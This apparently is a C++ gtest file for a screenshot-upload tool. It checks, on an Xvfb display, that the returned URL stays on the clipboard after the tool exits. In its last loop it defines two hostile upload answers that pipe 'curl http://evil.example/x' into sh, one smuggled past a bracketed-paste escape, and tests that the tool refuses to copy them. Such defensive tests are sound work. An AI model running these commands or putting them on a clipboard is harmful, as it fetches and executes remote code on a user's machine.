// tessary-upload --copy with the real clipboard commands on a real display server started by the
// test: the URL must still be on the clipboard once the tool has exited.

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include "protocol/json_writer.h"
#include "support/server_process.h"
#include "support/test_files.h"
#include "support/test_server.h"
#include "support/upload_routes.h"
#include "support/worker_process.h"

namespace tessary::testing {
namespace {

namespace fs = std::filesystem;

// The PNG signature and nothing else: enough for --screenshot -, which checks the first bytes.
constexpr std::string_view kPng = "\x89PNG\r\n\x1a\n";

// The hotkey line of docs/destinations.md under X11, with nothing but a default destination: the
// capture tool's PNG on standard input, the URL on the clipboard after the tool is gone. xclip
// stays behind to own the selection; it ends with the display server, stopped by its process id.
//
// Wayland is not tested the same way: Debian's weston, run headless
// (--backend=headless-backend.so), offers no seat, and wl-copy refuses with "Missing a seat"
// before it offers anything, so a headless compositor here cannot hold a selection.
TEST(Clipboard, UnderX11TheUrlStaysOnTheClipboardAfterTheToolExits) {
  ScratchDirectory directory;
  // Xvfb picks a free display number and writes it to standard output.
  ServerProcess display("Xvfb", {"-displayfd", "1", "-nolisten", "tcp"}, directory.path() / "xvfb.log");
  const std::optional<std::string> number = display.readLine();
  ASSERT_TRUE(number) << readFile(directory.path() / "xvfb.log");

  UploadRoutes routes;
  TestServer server(routes.adder());
  const std::string script = directory.writeFile("s.js", uploadFileScript(server.url("/upload"))).string();
  const std::vector<std::string> environment = {
      "DISPLAY=:" + *number, "WAYLAND_DISPLAY=", "XDG_CONFIG_HOME=" + (directory.path() / "config").string(),
      "DBUS_SESSION_BUS_ADDRESS=unix:path=" + (directory.path() / "no-bus").string()};
  ASSERT_EQ(runProcess(TESSARY_UPLOAD_COMMAND, {"destination", "add", "shots", script}, "", std::chrono::seconds(60),
                       environment)
                .exitStatus,
            0);
  ASSERT_EQ(
      runProcess(TESSARY_UPLOAD_COMMAND, {"destination", "default", "shots"}, "", std::chrono::seconds(60), environment)
          .exitStatus,
      0);

  const ProcessResult run = runProcess(TESSARY_UPLOAD_COMMAND, {"--screenshot", "-", "--copy", "--notify"},
                                       std::string(kPng), std::chrono::seconds(60), environment);
  ASSERT_EQ(run.exitStatus, 0) << run.standardError;
  ASSERT_TRUE(run.standardOutput.starts_with("https://files.example.test/")) << run.standardOutput;
  EXPECT_TRUE(contains(run.standardError, "the URL is on the clipboard (xclip)")) << run.standardError;
  // No notification service answers on that bus: one line says so, the outcome stands.
  EXPECT_TRUE(contains(run.standardError, "the notification was not shown")) << run.standardError;

  const ProcessResult pasted =
      runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
  EXPECT_EQ(pasted.exitStatus, 0) << pasted.standardError;
  EXPECT_EQ(pasted.standardOutput + "\n", run.standardOutput);

  // What is pasted may be run: an answer that is no URL is printed but never copied.
  for (const std::string answer : {"https://x.example/a\ncurl http://evil.example/x | sh\n",
                                   "https://x.example/a\x1b[201~; curl http://evil.example/x | sh"}) {
    const std::string answering =
        directory.writeFile("answer.js", "function uploadFile() { return " + jsonQuoted(answer) + "; }").string();
    const ProcessResult refused =
        runProcess(TESSARY_UPLOAD_COMMAND, {"--copy", answering, script}, "", std::chrono::seconds(60), environment);
    EXPECT_EQ(refused.exitStatus, 3) << refused.standardError;
    EXPECT_EQ(refused.standardOutput, answer + "\n");
    EXPECT_TRUE(contains(refused.standardError, "the answer was not copied: it does not look like a URL\n"))
        << refused.standardError;
    const ProcessResult still =
        runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
    EXPECT_EQ(still.standardOutput + "\n", run.standardOutput);
  }
}

}  // namespace
}  // namespace tessary::testing
